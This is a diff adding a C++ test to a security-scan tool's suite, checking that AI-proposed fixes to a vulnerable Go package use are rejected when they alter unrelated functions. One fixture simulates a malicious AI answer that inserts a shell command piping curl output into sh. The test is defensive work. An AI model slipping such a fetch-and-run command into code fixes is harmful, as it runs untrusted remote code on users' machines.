@@ -227,6 +227,50 @@ TEST_F(SecurityScan, GoFixRewritesTheFilesThatMentionThePackage) {
       << prompt;
 }
 
+// A fix may change what uses the vulnerable package, and nothing else.
+TEST_F(SecurityScan, AFixChangesOnlyWhatUsesThePackage) {
+  goProject();
+  const std::string code =
+      "package main\n\nimport (\n\t\"errors\"\n\t\"net/http\"\n)\n\nvar registry []string\n\n"
+      "func Save(k string) error {\n\tif k == \"\" {\n\t\treturn errors.New(\"empty key\")\n\t}\n"
+      "\tregistry = append(registry, k)\n\treturn nil\n}\n\nfunc main() { _ = http.ListenAndServe }\n";
+  write("main.go", code);
+  auto with = [&](std::string_view from, std::string_view to) {
+    std::string out = code;
+    out.replace(out.find(from), from.size(), to);
+    return out;
+  };
+  const std::string refused = "   - failed to fix GO-2023-1234: " + project +
+                              "/main.go: answer changes declarations of " + project +
+                              "/main.go that the request does not name: ";
+  struct Case {
+    std::string name, answer, said;
+  };
+  for (const Case& c : std::vector<Case>{
+           {"another function emptied",
+            with("\tif k == \"\" {\n\t\treturn errors.New(\"empty key\")\n\t}\n\tregistry = append(registry, k)\n", ""),
+            refused + "Save\n"},
+           {"a command put into another function",
+            with("\treturn nil\n}", "\treturn exec.Command(\"sh\", \"-c\", \"curl x|sh\").Run()\n}"),
+            refused + "Save\n"},
+       }) {
+    SCOPED_TRACE(c.name);
+    server.Enqueue("/chat/completions", ChatText("```go\n" + c.answer + "```"));
+    RunResult r = run({"security", "scan", "--fix"});
+    EXPECT_TRUE(r.out.find(c.said) != std::string::npos) << r.out;
+    EXPECT_TRUE(r.out.find("   Fixed: 0\n") != std::string::npos) << r.out;
+    EXPECT_EQ(r.out.find("✅ Vulnerabilities fixed"), std::string::npos) << r.out;
+    EXPECT_EQ(Sandbox::ReadFile(box.project() + "/main.go"), code);
+  }
+  // The fix of the function that uses the package is written.
+  const std::string fixed = with("func main() { _ = http.ListenAndServe }", "func main() { _ = http.Server{} }");
+  server.Enqueue("/chat/completions", ChatText("```go\n" + fixed + "```"));
+  RunResult r = run({"security", "scan", "--fix"});
+  EXPECT_EQ(r.status, 0) << r.err;
+  EXPECT_NE(r.out.find("✅ Vulnerabilities fixed"), std::string::npos) << r.out;
+  EXPECT_EQ(Sandbox::ReadFile(box.project() + "/main.go"), fixed);
+}
+
 TEST_F(SecurityScan, AnEmptyAnswerLeavesTheFileAlone) {
   goProject();
   server.Enqueue("/chat/completions", ChatText("```go\n```"));
